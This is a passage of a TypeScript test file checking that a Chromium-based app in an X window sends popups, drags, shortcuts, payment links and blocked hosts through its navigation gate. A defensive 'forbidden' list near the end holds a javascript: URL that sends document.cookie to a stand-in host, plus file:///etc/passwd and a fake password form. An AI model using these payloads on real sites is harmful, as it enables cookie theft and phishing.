import assert from "node:assert/strict";
import { existsSync } from "node:fs";
import { chmod, mkdir, writeFile } from "node:fs/promises";
import { type AddressInfo, createServer, type Server } from "node:net";
import { join } from "node:path";
import { after, before, describe, it } from "node:test";
import { FakeExternalApps } from "../../src/platform/external_apps/fake_external_apps.ts";
import { Engine } from "../../src/platform/web_view/chromium/engine/engine.ts";
import { startSite } from "../helpers/site_server.ts";
import { makeTempDir } from "../helpers/temp_dir.ts";
import { waitFor } from "../helpers/wait.ts";
import {
  hasXSession,
  pixelAt,
  type Rgb,
  startXSession,
  type XSession,
} from "../helpers/x_session.ts";
import { type RunningApp, SharedApp, startApp, withReport } from "./app_harness.ts";
import { untilWindowTakesInput } from "./page_input.ts";

/** The colour of one pixel, as [red, green, blue]. */

const BLUE: Rgb = [20, 40, 200];
const BLOCKED = "https://blocked.example/";

/** A page of the test site: plain blue wherever it shows nothing, so the engine's UI stands out. */
const page = (body: string) =>
  `<!doctype html><meta name="viewport" content="width=device-width"><style>
  body { margin: 0; height: 100vh; background: rgb(20, 40, 200); font: 16px sans-serif; }
  .c { display: block; box-sizing: border-box; width: 180px; height: 60px; margin: 0; border: 0;
       background: #fff; color: #000; }</style><body>${body}</body>`;

// The controls of the home page, one per row of 60 pixels: the centre of row i is at 30 + 60 i.
const home = page(`
  <a class="c" id="link" href="/next">next</a>
  <a class="c" id="blank" target="_blank" href="/blank">blank</a>
  <button class="c" onclick="window.open('/opened')">open</button>
  <button class="c" onclick="window.open('${BLOCKED}popup')">open blocked</button>
  <input class="c" id="field" value="copy me">
  <input class="c" id="paste">
  <div class="c" id="zone">drop zone</div>
  <script>
    window.record = { keys: [], menus: 0, drops: [], over: 0 };
    addEventListener("keydown", (e) => record.keys.push((e.ctrlKey ? "ctrl+" : "") + (e.shiftKey ? "shift+" : "") + e.key.toLowerCase()));
    addEventListener("contextmenu", () => record.menus++);
    addEventListener("dragover", () => record.over++);
    zone.addEventListener("dragover", (e) => e.preventDefault());
    zone.addEventListener("drop", (e) => { e.preventDefault(); record.drops.push(e.dataTransfer.getData("text/uri-list")); });
  </script>`);
const row = (index: number) => 30 + 60 * index;

/** A listener for the blocked site's name that counts whoever reaches it. */
async function startBlockedSite(): Promise<{ server: Server; port: number; hits: () => number }> {
  let hits = 0;
  const server = createServer((socket) => {
    hits++;
    socket.destroy();
  });
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  return { server, port: (server.address() as AddressInfo).port, hits: () => hits };
}

/** XDG directories in which a handler that records its address is the default for payment and mail links. */
async function paymentHandlerEnvironment(): Promise<{
  env: Record<string, string>;
  record: string;
}> {
  const root = makeTempDir("windowed-xdg");
  const data = join(root, "data");
  const config = join(root, "config");
  const record = join(root, "launched.txt");
  await mkdir(join(data, "applications"), { recursive: true });
  await mkdir(config, { recursive: true });
  const script = join(root, "record.sh");
  await writeFile(script, `#!/bin/sh\nprintf '%s\\n' "$1" >> '${record}'\n`);
  await chmod(script, 0o755);
  await writeFile(
    join(data, "applications", "test-payment.desktop"),
    `[Desktop Entry]\nType=Application\nName=Test payment app\nExec=${script} %u\nMimeType=x-scheme-handler/alipays;x-scheme-handler/alipay;x-scheme-handler/mailto;\n`,
  );
  await writeFile(
    join(config, "mimeapps.list"),
    "[Default Applications]\nx-scheme-handler/alipays=test-payment.desktop\nx-scheme-handler/alipay=test-payment.desktop\nx-scheme-handler/mailto=test-payment.desktop\n",
  );
  const env = {
    XDG_DATA_HOME: data,
    XDG_CONFIG_HOME: config,
    XDG_DATA_DIRS: "/usr/share",
    XDG_CURRENT_DESKTOP: "",
    DE: "generic",
  };
  return { env, record };
}

/** The app's one window on the desktop, and what a person at it does. */
interface AppWindow {
  readonly id: string;
  /** Clicks at a point of the page with a mouse button, holding modifier keys. */
  click(x: number, y: number, button?: number, modifiers?: string[]): Promise<void>;
  /** Types a key combination into the window, as xdotool names it. */
  key(combination: string): Promise<void>;
  /** Moves the mouse onto a point of the page, or a pixel beside it if it is there already. */
  hover(x: number, y: number): Promise<void>;
  /** Points of the page's plain background that show something else: the engine's own UI. */
  covered(background?: Rgb): { x: number; y: number; colour: Rgb }[];
}

async function appWindow(desktop: XSession, app: RunningApp): Promise<AppWindow> {
  const [id] = await waitFor(
    "the app's one window",
    () => desktop.engineWindows(),
    (ids) => ids.length === 1,
  );
  const windowId = id as string;
  // The window waits off-screen until the app has its address; it is read once it has come on.
  const { x: left, y: top } = await waitFor(
    "the app's window on screen",
    () => desktop.geometry(windowId),
    ({ x, y }) => x >= 0 && y >= 0,
  );
  await untilWindowTakesInput(desktop, app, windowId);
  let hovers = 0;
  return {
    id: windowId,
    async click(x, y, button = 1, modifiers = []) {
      await desktop.xdotool("windowactivate", "--sync", windowId);
      await desktop.pointTo(left + x, top + y);
      for (const modifier of modifiers) await desktop.xdotool("keydown", modifier);
      await desktop.xdotool("click", String(button));
      for (const modifier of modifiers) await desktop.xdotool("keyup", modifier);
      // Away from every link, so that the engine shows no link address at the window's foot.
      await desktop.xdotool("mousemove", String(left + 330), String(top + 700));
    },
    async key(combination) {
      await desktop.xdotool("windowactivate", "--sync", windowId);
      await desktop.xdotool("key", combination);
    },
    async hover(x, y) {
      hovers++;
      // Without --sync: xdotool waits for a move that never comes when the pointer is there already.
      await desktop.xdotool("mousemove", String(left + x + (hovers % 2)), String(top + y));
    },
    covered(background = BLUE) {
      const points: { x: number; y: number; colour: Rgb }[] = [];
      const screen = desktop.screen();
      for (const x of [260, 330, 400])
        for (const y of [30, 150, 300, 450, 600, 800]) {
          const colour = pixelAt(screen, left + x, top + y);
          if (colour.some((value, index) => Math.abs(value - (background[index] ?? 0)) > 8))
            points.push({ x, y, colour });
        }
      return points;
    },
  };
}

/** The page's own record of what it received: keys, context menus, drops, drags over it. */
const pageRecord = (app: RunningApp) =>
  app.evaluate("window.record ?? null") as Promise<{
    keys: string[];
    menus: number;
    drops: string[];
    over: number;
  } | null>;

/** The navigations presented to the page observer from a point of the log on. */
const presentedSince = (app: RunningApp, from: number) =>
  app.log.messages
    .slice(from)
    .filter((line) => line.startsWith("navigation url"))
    .map((line) => line.slice("navigation url".length));

describe("the app in a window", {
  skip: hasXSession ? false : "the X tools are missing",
}, () => {
  let desktop: XSession;
  let site: Awaited<ReturnType<typeof startSite>>;
  let blocked: Awaited<ReturnType<typeof startBlockedSite>>;
  let app: RunningApp;
  let window: AppWindow;
  let source: { engine: Engine; sessionId: string } | undefined;
  const opened: string[] = [];
  const shared = new SharedApp(
    async () => {
      opened.length = 0;
      app = await startApp({
        address: `${site.origin}/`,
        windowed: { display: desktop.display },
        hostMappings: [`blocked.example 127.0.0.1:${blocked.port}`],
      });
      await app.waitForLog(`Page finished loading: ${site.origin}/`);
      window = await appWindow(desktop, app);
      app.page.connection.on("Target.targetCreated", ({ targetInfo }, session) => {
        if (
          session === undefined &&
          targetInfo.type === "page" &&
          !targetInfo.url.startsWith("devtools:")
        )
          opened.push(targetInfo.targetId);
      });
      return app;
    },
    // The fresh app's window must be the only one: the drag source's goes too, made again later.
    async () => {
      await source?.engine.close();
      source = undefined;
      await waitFor(
        "the lost app's windows to close",
        () => desktop.engineWindows(),
        (ids) => ids.length === 0,
      );
    },
  );

  before(async () => {
    desktop = await startXSession();
    blocked = await startBlockedSite();
    site = await startSite({
      "/": home,
      "/next": page("next"),
      "/blank": page("blank"),
      "/opened": page("opened"),
      "/dropped": page("dropped"),
      "/source": `<!doctype html><body style="margin:0"><a href="/dropped" style="display:block;font:40px sans-serif;padding:20px">drag me</a>
        <script>window.drags = 0; addEventListener("dragstart", () => drags++);</script></body>`,
    });
    await shared.open();
  });
  after(async () => {
    try {
      await shared.close();
      await source?.engine.close();
      await site?.close();
      blocked?.server.close();
    } finally {
      desktop?.close();
    }
  });

  /** Back on the home page, its record cleared, and the log's length to count from. */
  async function atHome(): Promise<number> {
    if ((await app.evaluate("location.pathname + location.search")) !== "/") {
      await app.evaluate("location.href = '/'");
      await waitFor(
        "the home page",
        () => pageRecord(app),
        (record) => record !== null,
      );
    }
    // The page takes the person's input: on a busy machine a window just shown may not yet pass
    // it on, and a click then would be lost.
    await waitFor(
      "the home page to see a key typed into the window",
      async () => {
        await window.key("x");
        return pageRecord(app);
      },
      (record) => Boolean(record?.keys.includes("x")),
    );
    await app.evaluate("record.keys = []; record.menus = 0; record.drops = []; record.over = 0");
    opened.length = 0;
    return app.log.messages.length;
  }

  /**
   * What a way in left behind, once a key the page sees was typed after it (the engine handles
   * input in order): the one window, no engine UI over the page, and each presented address
   * requested once, by the view.
   */
  async function settled(from: number, seen: Map<string, number>) {
    // Typed again until the page sees it: a window the engine opened has the focus until the
    // keeper has closed it.
    await waitFor(
      "the page to see the next key",
      async () => {
        await window.key("x");
        return pageRecord(app);
      },
      (record) => record === null || record.keys.includes("x"),
    );
    const { targetInfos } = await app.page.send("Target.getTargets");
    const requests = (path: string) =>
      site.seen.filter((request) => request.path === path).length - (seen.get(path) ?? 0);
    return {
      presented: presentedSince(app, from),
      windows: await desktop.engineWindows(),
      pages: targetInfos.filter((info) => info.type === "page" && !info.url.startsWith("devtools:"))
        .length,
      covered: window.covered(),
      requests,
    };
  }

  const counts = () =>
    new Map(
      ["/next", "/blank", "/opened", "/dropped"].map((path) => [
        path,
        site.seen.filter((request) => request.path === path).length,
      ]),
    );

  const ways: [string, () => Promise<void>, string | undefined][] = [
    // name, what the person does, the address presented and then shown (none: nothing presented)
    ["clicks a target=_blank link", () => window.click(90, row(1)), "/blank"],
    ["clicks a button whose page opens a window", () => window.click(90, row(2)), "/opened"],
    ["middle-clicks a link", () => window.click(90, row(0), 2), "/next"],
    ["Ctrl+clicks a link", () => window.click(90, row(0), 1, ["ctrl"]), "/next"],
    ["Shift+clicks a link", () => window.click(90, row(0), 1, ["shift"]), "/next"],
    ...["ctrl+n", "ctrl+t", "ctrl+shift+n", "ctrl+u", "ctrl+h", "ctrl+j", "ctrl+s", "ctrl+p"].map(
      (keys): [string, () => Promise<void>, undefined] => [
        `presses ${keys}`,
        () => window.key(keys),
        undefined,
      ],
    ),
    ["right-clicks a link", () => window.click(90, row(0), 3), undefined],
  ];
  for (const [name, act, shown] of ways) {
    shared.it(
      `leaves one window when the person ${name}, and loads only what the gate allowed`,
      async () => {
        const from = await atHome();
        const seen = counts();
        await act();
        if (shown !== undefined)
          await app.waitForLog(`Page finished loading: ${site.origin}${shown}`);
        const after = await settled(from, seen);
        assert.deepEqual(after.presented, shown === undefined ? [] : [`${site.origin}${shown}`]);
        assert.deepEqual([after.windows, after.pages], [[window.id], 1]);
        assert.deepEqual(after.covered, [], "the engine's own UI shows over the page");
        if (shown !== undefined) assert.equal(after.requests(shown), 1, `${shown} requested again`);
        // Windows the engine opened anyway were closed before they loaded anything.
        for (const path of ["/next", "/blank", "/opened"].filter((path) => path !== shown))
          assert.equal(after.requests(path), 0, `${path} was requested`);
      },
    );
  }

  shared.it(
    "passes the keys it took from the engine on to the page, and the context menu's event too",
    async () => {
      await atHome();
      await window.key("ctrl+s");
      await window.click(90, row(0), 3);
      await window.key("x");
      const record = await waitFor(
        "the page to see its events",
        () => pageRecord(app),
        (seen) => Boolean(seen?.keys.includes("x")),
      );
      assert.ok(record?.keys.includes("ctrl+s"), `keys seen: ${record?.keys}`);
      assert.equal(record?.menus, 1);
    },
  );

  shared.it("keeps text selection, copy and paste working", async () => {
    await atHome();
    await window.click(90, row(4));
    await window.key("ctrl+a");
    await window.key("ctrl+c");
    await window.click(90, row(5));
    await window.key("ctrl+v");
    await waitFor(
      "the pasted text",
      () => app.evaluate("paste.value"),
      (value) => value === "copy me",
    );
  });

  shared.it(
    "refuses a window of the blocked prefix: nothing opens and its server is never reached",
    async () => {
      const from = await atHome();
      await window.click(90, row(3));
      await app.waitForLog(`blocking navigation to ${BLOCKED}popup`);
      const after = await settled(from, counts());
      assert.deepEqual([after.windows, after.pages, blocked.hits()], [[window.id], 1, 0]);
      assert.equal(await app.evaluate("location.pathname"), "/");
    },
  );

  /** A second engine beside the app, showing a link to drag: a drag from another application. */
  async function dragSource(): Promise<{ x: number; y: number }> {
    if (source === undefined) {
      const dir = makeTempDir("drag-source");
      const engine = await Engine.launch({
        profileDir: join(dir, "profile"),
        scratchDir: join(dir, "scratch"),
        headless: false,
        width: 360,
        height: 200,
        env: { DISPLAY: desktop.display },
        hostRules: { loopbackOnly: true },
      });
      const { targetInfos } = await engine.connection.send("Target.getTargets");
      const targetId = targetInfos.find((info) => info.type === "page")?.targetId as string;
      const { sessionId } = await engine.connection.send("Target.attachToTarget", {
        targetId,
        flatten: true,
      });
      await engine.connection.send("Page.navigate", { url: `${site.origin}/source` }, sessionId);
      const { windowId } = await engine.connection.send("Browser.getWindowForTarget", { targetId });
      await engine.connection.send("Browser.setWindowBounds", {
        windowId,
        bounds: { left: 700, top: 100, windowState: "normal" },
      });
      source = { engine, sessionId };
    }
    // Under load the source's link and its window's place come late; a drag before them takes
    // nothing.
    const { sessionId } = source;
    await waitFor(
      "the drag source's link",
      async () =>
        (
          await source?.engine.connection.send(
            "Runtime.evaluate",
            { expression: "document.readyState", returnByValue: true },
            sessionId,
          )
        )?.result.value,
      (state) => state === "complete",
    );
    const [sourceWindow] = await waitFor(
      "the drag source's window",
      async () => (await desktop.engineWindows()).filter((id) => id !== window.id),
      (ids) => ids.length === 1,
    );
    const placed = await waitFor(
      "the drag source's window in its place",
      () => desktop.geometry(sourceWindow as string),
      ({ x, y }) => x >= 700 && y >= 100,
    );
    return { x: placed.x + 60, y: placed.y + 40 };
  }

  /** What the drag source's page gives for the expression. */
  async function inSource(expression: string): Promise<unknown> {
    const { sessionId } = source as NonNullable<typeof source>;
    const { result } = await (source as NonNullable<typeof source>).engine.connection.send(
      "Runtime.evaluate",
      { expression, returnByValue: true },
      sessionId,
    );
    return result.value;
  }

  /**
   * Drags the source's link onto a point of the app's page with the mouse, letting go only once
   * the page has had the drag over it. Under load the engines take the drag up late: the source
   * starts its drag well after the mouse has moved, and a button let go before then, or before
   * the drag has reached the page, dropped nothing.
   */
  async function drag(to: { x: number; y: number }): Promise<void> {
    const from = await dragSource();
    await inSource("drags = 0");
    const { x: left, y: top } = await desktop.geometry(window.id);
    const target = { x: left + to.x + 2, y: top + to.y + 2 };
    const move = (x: number, y: number) => desktop.pointTo(x, y);
    // Without --sync: xdotool waits for a move that never comes when the pointer is there already.
    const nudge = (x: number, y: number) =>
      desktop.xdotool("mousemove", String(Math.round(x) + (Date.now() % 2)), String(Math.round(y)));
    // In steps, as a hand moves: the source starts the drag only once the mouse has moved.
    const steps = 20;
    const at = (step: number) => ({
      x: from.x + ((target.x - from.x) * step) / steps,
      y: from.y + ((target.y - from.y) * step) / steps,
    });
    await waitFor(
      "the drag source's page to start the drag",
      async () => {
        // As a hand does when a drag does not take: let go, and press and move again.
        await desktop.xdotool("mouseup", "1");
        await move(from.x, from.y);
        await desktop.xdotool("mousedown", "1");
        for (let step = 1; step <= 2; step++) await move(at(step).x, at(step).y);
        // A little more motion each time, until its drag starts.
        return waitFor(
          "the drag to start at this press",
          async () => {
            await nudge(at(2).x, at(2).y);
            return inSource("drags");
          },
          (drags) => Number(drags) > 0,
          // The drag source is a second engine: on a machine many times over loaded it starts late.
          10_000,
        ).catch(() => 0);
      },
      (drags) => Number(drags) > 0,
      45_000,
    );
    for (let step = 3; step <= steps; step++) await move(at(step).x, at(step).y);
    await waitFor(
      "the page to have the drag over it",
      async () => {
        await nudge(target.x, target.y);
        return (await pageRecord(app))?.over ?? 0;
      },
      (over) => over > 0,
      30_000,
    );
    await nudge(target.x, target.y);
    await desktop.xdotool("mouseup", "1");
  }

  shared.it(
    "opens a link dropped onto the page only through the gate, in the one view",
    async () => {
      const from = await atHome();
      const seen = counts();
      await drag({ x: 300, y: 600 });
      await app.waitForLog(`Page finished loading: ${site.origin}/dropped`);
      const after = await settled(from, seen);
      assert.deepEqual(after.presented, [`${site.origin}/dropped`]);
      assert.deepEqual(after.pages, 1);
      assert.equal(after.requests("/dropped"), 1);
    },
  );

  shared.it("leaves a drop onto the page's own drop zone to the page", async () => {
    const from = await atHome();
    await drag({ x: 90, y: row(6) });
    const record = await waitFor(
      "the page's drop",
      () => pageRecord(app),
      (seen) => Boolean(seen?.drops.length),
    );
    assert.deepEqual(record?.drops, [`${site.origin}/dropped`]);
    assert.deepEqual(presentedSince(app, from), []);
  });

  shared.it(
    "opens the developer tools (F12) without resource errors of theirs, and their links only through the gate",
    async () => {
      const from = await atHome();
      const seen = counts();
      const before = await desktop.engineWindows();
      await window.key("F12");
      const windows = await waitFor(
        "the developer tools' window",
        () => desktop.engineWindows(),
        (ids) => ids.length === before.length + 1,
      );
      const { targetInfos } = await app.page.send("Target.getTargets");
      const tools = targetInfos.find((info) => info.url.startsWith("devtools://"));
      assert.ok(tools, "no developer tools");
      const { sessionId } = await app.page.connection.send("Target.attachToTarget", {
        targetId: tools.targetId,
        flatten: true,
      });
      // What a link in the tools' element panel does.
      await waitFor(
        "the tools' window host",
        async () => {
          const { result } = await app.page.connection.send(
            "Runtime.evaluate",
            { expression: "typeof InspectorFrontendHost", returnByValue: true },
            sessionId,
          );
          return result.value;
        },
        (type) => type === "object",
      );
      await app.page.connection.send(
        "Runtime.evaluate",
        {
          expression: `InspectorFrontendHost.openInNewTab(${JSON.stringify(`${site.origin}/next`)})`,
        },
        sessionId,
      );
      await app.waitForLog(`Page finished loading: ${site.origin}/next`);
      const after = await settled(from, seen);
      assert.deepEqual(after.presented, [`${site.origin}/next`]);
      assert.deepEqual([after.windows.sort(), after.pages], [windows.sort(), 1]);
      // Unlike the page's, the tools' tab asks for its address before the engine announces it.
      assert.deepEqual(
        app.log.messages.slice(from).filter((line) => line.includes("Page resource error")),
        [],
      );
      await app.page.connection.send("Target.closeTarget", { targetId: tools.targetId });
    },
  );
});

/** Resolves once this line is in the log after the given point. */
const logged = (app: RunningApp, line: string, from: number) =>
  waitFor(
    `the log line ${line}`,
    () => app.log.messages.indexOf(line, from),
    (at) => at >= 0,
  );

describe("the app in a window, from its start", {
  skip: hasXSession ? false : "the X tools are missing",
}, () => {
  let desktop: XSession;
  let site: Awaited<ReturnType<typeof startSite>>;
  let blocked: Awaited<ReturnType<typeof startBlockedSite>>;
  let handler: Awaited<ReturnType<typeof paymentHandlerEnvironment>>;
  before(async () => {
    desktop = await startXSession();
    blocked = await startBlockedSite();
    handler = await paymentHandlerEnvironment();
    const pages: Parameters<typeof startSite>[0] = {
      "/": page(`<a class="c" href="/next">next</a>`),
      "/next": page("next"),
      "/storm": page(
        `<button class="c" onclick="for (let i = 0; i < 10; i++) window.open('/shown?' + i)">storm</button>
        <script>for (let i = 0; i < 10; i++) window.open('/unasked?' + i);</script>`,
      ),
      "/shown": page(
        `<script>setTimeout(() => { location.href = '${BLOCKED}pay'; }, 1000);</script>`,
      ),
      "/locked": page(`<img src="/secret.png" width="10" height="10">`),
      "/secret.png": {
        status: 401,
        headers: { "www-authenticate": 'Basic realm="site"' },
        body: "no",
      },
      "/framed": `<!doctype html><body style="margin:0">
        <a href="alipays://in-frame" style="display:block;height:60px">pay here</a>
        <a target="_top" href="alipays://from-frame" style="display:block;height:60px">pay on top</a>
        <button onclick="top.location = 'alipays://from-script'" style="display:block;width:180px;height:60px;margin:0">pay by script</button>
        <button onclick="top.location = 'mailto:orders@site.example'" style="display:block;width:180px;height:60px;margin:0">mail by script</button>
        <script>addEventListener("mousemove", () => parent.postMessage("pointer in frame", "*"), { once: true });</script></body>`,
    };
    site = await startSite(pages);
    // Another site's frame runs in a process of its own, which the page's session does not cover.
    pages["/frame-host"] = page(
      `<iframe src="http://other.example:${new URL(site.origin).port}/framed" onload="window.frameLoaded = true" style="display:block;width:180px;height:240px;border:0"></iframe>
      <script>addEventListener("message", (e) => { if (e.data === "pointer in frame") window.pointerInFrame = true; });</script>`,
    );
  });
  after(async () => {
    try {
      await site?.close();
      blocked?.server.close();
    } finally {
      desktop?.close();
    }
  });

  async function withApp(
    address: string,
    test: (app: RunningApp, window: AppWindow, externalApps: FakeExternalApps) => Promise<void>,
  ) {
    const externalApps = new FakeExternalApps();
    const app = await startApp({
      address,
      externalApps,
      windowed: { display: desktop.display, env: handler.env },
      hostMappings: [
        `blocked.example 127.0.0.1:${blocked.port}`,
        `other.example 127.0.0.1:${new URL(site.origin).port}`,
      ],
    });
    await withReport(app, async () => {
      try {
        await test(app, await appWindow(desktop, app), externalApps);
      } finally {
        await app.close();
        await waitFor(
          "the window to close",
          () => desktop.engineWindows(),
          (ids) => ids.length === 0,
        );
      }
    });
  }

  it("logs the site's page events only, and Alt+Left past the site's first page shows nothing else", () =>
    withApp(`${site.origin}/`, async (app, window) => {
      await app.waitForLog(`Page finished loading: ${site.origin}/`);
      await window.click(90, row(0));
      await app.waitForLog(`Page finished loading: ${site.origin}/next`);
      const from = app.log.messages.length;
      await window.key("alt+Left");
      await logged(app, `Page finished loading: ${site.origin}/`, from);
      await window.key("alt+Left");
      await app.evaluate("location.hash = 'still-here'");
      await app.waitForLog(`url change to ${site.origin}/#still-here`);
      // The history entry opened by the engine's own key went through the gate, once.
      assert.deepEqual(presentedSince(app, from), [`${site.origin}/`]);
      assert.deepEqual(
        app.log.messages.filter((line) => line.startsWith("Page finished loading: ")),
        [
          `Page finished loading: ${site.origin}/`,
          `Page finished loading: ${site.origin}/next`,
          `Page finished loading: ${site.origin}/`,
        ],
      );
    }));

  it("keeps a storm of windows to what the engine allows, and from the blocked prefix", () =>
    withApp(`${site.origin}/storm`, async (app, window) => {
      await app.waitForLog(`Page finished loading: ${site.origin}/storm`);
      await window.click(90, row(0));
      await app.waitForLog(`blocking navigation to ${BLOCKED}pay`, 20_000);
      await app.evaluate("location.hash = 'after'");
      await app.waitForLog(/^url change to .*#after$/);
      assert.equal(blocked.hits(), 0, "the blocked site was reached");
      assert.ok(!app.log.messages.includes(`allowing navigation to ${BLOCKED}pay`));
      assert.equal((await desktop.engineWindows()).length, 1);
      // The windows asked for without the user's activation never opened; of the click's, the
      // engine opened those its rule lets one activation open, each presented once.
      const presented = presentedSince(app, 0);
      assert.deepEqual(
        presented.filter((address) => address.includes("/unasked")),
        [],
      );
      const shown = presented.filter((address) => address.includes("/shown"));
      assert.ok(shown.length >= 1, "no window of the click's was shown");
      assert.equal(new Set(shown).size, shown.length, "a window was presented twice");
      assert.deepEqual(
        site.seen.filter((request) => request.path.startsWith("/unasked")),
        [],
      );
    }));

  it("finishes a page whose image asks for a password, with no sign-in dialog and no credentials sent", () =>
    withApp(`${site.origin}/locked`, async (app, window) => {
      await app.waitForLog(`Page finished loading: ${site.origin}/locked`);
      assert.ok(app.log.messages.includes("Error occurred on page: 401"));
      // Drawn once the page is: a dialog over it would stay, and the wait would end on it.
      await waitFor(
        "the page's own colours all over the window, and no dialog",
        () => window.covered(),
        (points) => points.length === 0,
      );
      // A second request would be the one that carries what was typed into a dialog.
      assert.equal(site.seen.filter((request) => request.path === "/secret.png").length, 1);
    }));

  const payments: [string, number, string[]][] = [
    // name, link row, hand-offs
    // The frame's own navigation: not presented, as no sub-frame navigation is.
    ["inside another site's frame", 0, []],
    ["of another site's frame, aimed at the top frame", 1, ["alipays://from-frame"]],
    ["that another site's frame sends the top frame to by script", 2, ["alipays://from-script"]],
    // The engine would launch a mail link's handler without asking.
    [
      "for mail that another site's frame sends the top frame to by script",
      3,
      ["mailto:orders@site.example"],
    ],
  ];
  const MARKER = "alipays://after-the-clicks";
  for (const [name, link, handedOff] of payments) {
    it(`never lets the engine prompt for or launch a payment link ${name}`, () =>
      withApp(`${site.origin}/frame-host`, async (app, window, externalApps) => {
        await app.waitForLog(`Page finished loading: ${site.origin}/frame-host`);
        // A click reaches the frame of another site only once it has loaded and has its session.
        await waitFor("the frame of another site to load", () =>
          app.evaluate("window.frameLoaded === true"),
        );
        await waitFor("the frame's own target", async () =>
          (await app.page.send("Target.getTargets")).targetInfos.some(
            (info) => info.type === "iframe" && info.url.endsWith("/framed"),
          ),
        );
        // Under load the frame's first click was seen lost after all that: the click comes once
        // the frame has had the pointer over it.
        await waitFor(
          "the frame of another site to have the pointer",
          async () => {
            await window.hover(60, row(link));
            return app.evaluate("window.pointerInFrame === true");
          },
          (inFrame) => inFrame === true,
          // The frame of another site is a process of its own: on a loaded machine it answers late.
          30_000,
        );
        const from = app.log.messages.length;
        await window.click(60, row(link));
        await window.click(300, 600);
        await app.evaluate("location.hash = 'after'");
        await app.waitForLog(/^url change to .*#after$/);
        // A hand-off of the page's own after the clicks: counted up to it, a late extra hand-off
        // of the clicks' is seen, and none expected cannot pass at once.
        await app.evaluate(`location.href = ${JSON.stringify(MARKER)}`);
        await waitFor(
          "the page's own hand-off after the clicks'",
          () => externalApps.calls,
          (calls) => calls.includes(`open ${MARKER}`),
        );
        assert.deepEqual(
          externalApps.calls,
          [...handedOff, MARKER].flatMap((address) => [`canOpen ${address}`, `open ${address}`]),
        );
        assert.deepEqual(presentedSince(app, from), [...handedOff, MARKER]);
        assert.equal(existsSync(handler.record), false, "the engine launched the handler itself");
        assert.deepEqual(window.covered(), [], "the engine's prompt shows over the page");
      }));
  }

  it("refuses a site address that is itself a payment link: no window, nothing handed off", async () => {
    const externalApps = new FakeExternalApps();
    await assert.rejects(
      startApp({
        address: "alipays://platformapi/startapp?appId=1",
        externalApps,
        windowed: { display: desktop.display, env: handler.env },
      }),
      { code: "ADDRESS_NOT_WEB" },
    );
    assert.deepEqual(externalApps.calls, []);
    assert.equal(existsSync(handler.record), false, "the engine launched the handler itself");
    assert.deepEqual(await desktop.engineWindows(), []);
  });
});

/** Addresses that a page must never get shown in the view through a window of its own. */
const forbidden = (stealer: string) => [
  `javascript:void(fetch('${stealer}steal?c='+document.cookie))`,
  "file:///etc/passwd",
  "data:text/html,<form><input name=password placeholder='Sign in again'></form>",
  "chrome://settings",
  "chrome://version",
  "devtools://devtools/bundled/inspector.html?ws=127.0.0.1:9/devtools/page/x",
  "chrome://hang",
  "chrome://crash",
];

describe("the app in a window, as pages ask for new windows", {
  skip: hasXSession ? false : "the X tools are missing",
}, () => {
  let desktop: XSession;
  let site: Awaited<ReturnType<typeof startSite>>;
  let stealer: Awaited<ReturnType<typeof startBlockedSite>>;
  let app: RunningApp;
  let window: AppWindow;
  let externalApps: FakeExternalApps;
  let other = "";
  const stealerAddress = "https://ad.example/";

  before(async () => {
    desktop = await startXSession();
    stealer = await startBlockedSite();
    const pages: Parameters<typeof startSite>[0] = {
      "/posted": page("posted"),
      "/got": page("got"),
      "/later": page("later"),
      "/next": page("next"),
    };
    site = await startSite(pages);
    const port = new URL(site.origin).port;
    // No port of its own: the engine upgrades only addresses of the default port to HTTPS.
    other = "http://other.example";
    const list = JSON.stringify(forbidden(stealerAddress));
    // Another site's frames: one sandboxed without popups that opens windows on a timer, one
    // allowed popups that opens, at a click on it, the address of the list its page named last.
    pages["/ad"] = `<!doctype html><script>setTimeout(() => {
        for (const address of ${list}) try { open(address); } catch {}
        parent.postMessage("ad done", "*");
      }, 200);</script>`;
    pages["/ad-click"] = `<!doctype html><body style="margin:0">
      <button style="width:180px;height:60px;margin:0">ad</button>
      <script>
        // The frame has the focus once clicked: the keys it sees are the page's.
        addEventListener("keydown", (e) => parent.postMessage("key " + e.key, "*"));
        let next = 0;
        addEventListener("message", (e) => {
          next = e.data;
          parent.postMessage("ad next " + next, "*");
        });
        document.querySelector("button").onclick = () => {
          open(${list}[next]);
          parent.postMessage("ad click " + next, "*");
        };
      </script></body>`;
    pages["/"] = page(`
      <form method="post" action="/posted" target="_blank"><input type="hidden" name="note" value="kept body"><button class="c">post</button></form>
      <form method="get" action="/got" target="_blank"><input type="hidden" name="q" value="1"><button class="c">get</button></form>
      <button class="c" onclick="const w = window.open(); setTimeout(() => { w.location = '/later'; }, 200)">later</button>
      <a class="c" href="mailto:orders@site.example?subject=Order">mail</a>
      <a class="c" href="${other}/next">other host</a>
      <iframe id="ad-click" class="c" sandbox="allow-scripts allow-popups" src="${other}/ad-click"></iframe>
      <button class="c" onclick="window.open('alipays://platformapi/startapp?from=window')">pay</button>
      <button class="c" onclick="window.open(window.URL.createObjectURL(new Blob(['<body style=background:rgb(20,40,200)>receipt</body>'], { type: 'text/html' })))">receipt</button>
      <iframe id="ad" style="width:1px;height:1px;border:0" sandbox="allow-scripts"></iframe>
      <script>
        document.cookie = "session=secret";
        window.record = { keys: [], messages: [] };
        addEventListener("keydown", (e) => record.keys.push(e.key.toLowerCase()));
        addEventListener("message", (e) =>
          e.data.startsWith("key ") ? record.keys.push(e.data.slice(4)) : record.messages.push(e.data));
      </script>`);
    externalApps = new FakeExternalApps();
    app = await startApp({
      address: `${site.origin}/`,
      externalApps,
      windowed: { display: desktop.display },
      hostMappings: [`ad.example 127.0.0.1:${stealer.port}`, `other.example 127.0.0.1:${port}`],
    });
    await app.waitForLog(`Page finished loading: ${site.origin}/`);
    window = await appWindow(desktop, app);
    // Under load the window takes the person's input a while after it shows.
    await settled();
  });
  after(async () => {
    try {
      await app?.close();
      await site?.close();
      stealer?.server.close();
    } finally {
      desktop?.close();
    }
  });

  /**
   * Back on the home page, its record cleared, and the log's length to count from; in a new
   * document when asked, which has none of the user's activation from earlier clicks.
   */
  async function atHome(fresh = false): Promise<number> {
    if (fresh || (await app.evaluate("location.href")) !== `${site.origin}/`) {
      await app.evaluate(
        `window.left = true; location.href = ${JSON.stringify(`${site.origin}/`)}`,
      );
      await waitFor(
        "the home page, in a new document",
        () => app.evaluate("Boolean(window.record) && !window.left"),
        (arrived) => arrived === true,
      );
    }
    await app.evaluate("record.keys = []; record.messages = []");
    return app.log.messages.length;
  }

  /** Once the page has seen a key typed after the way in: what stays on the desktop. */
  async function settled() {
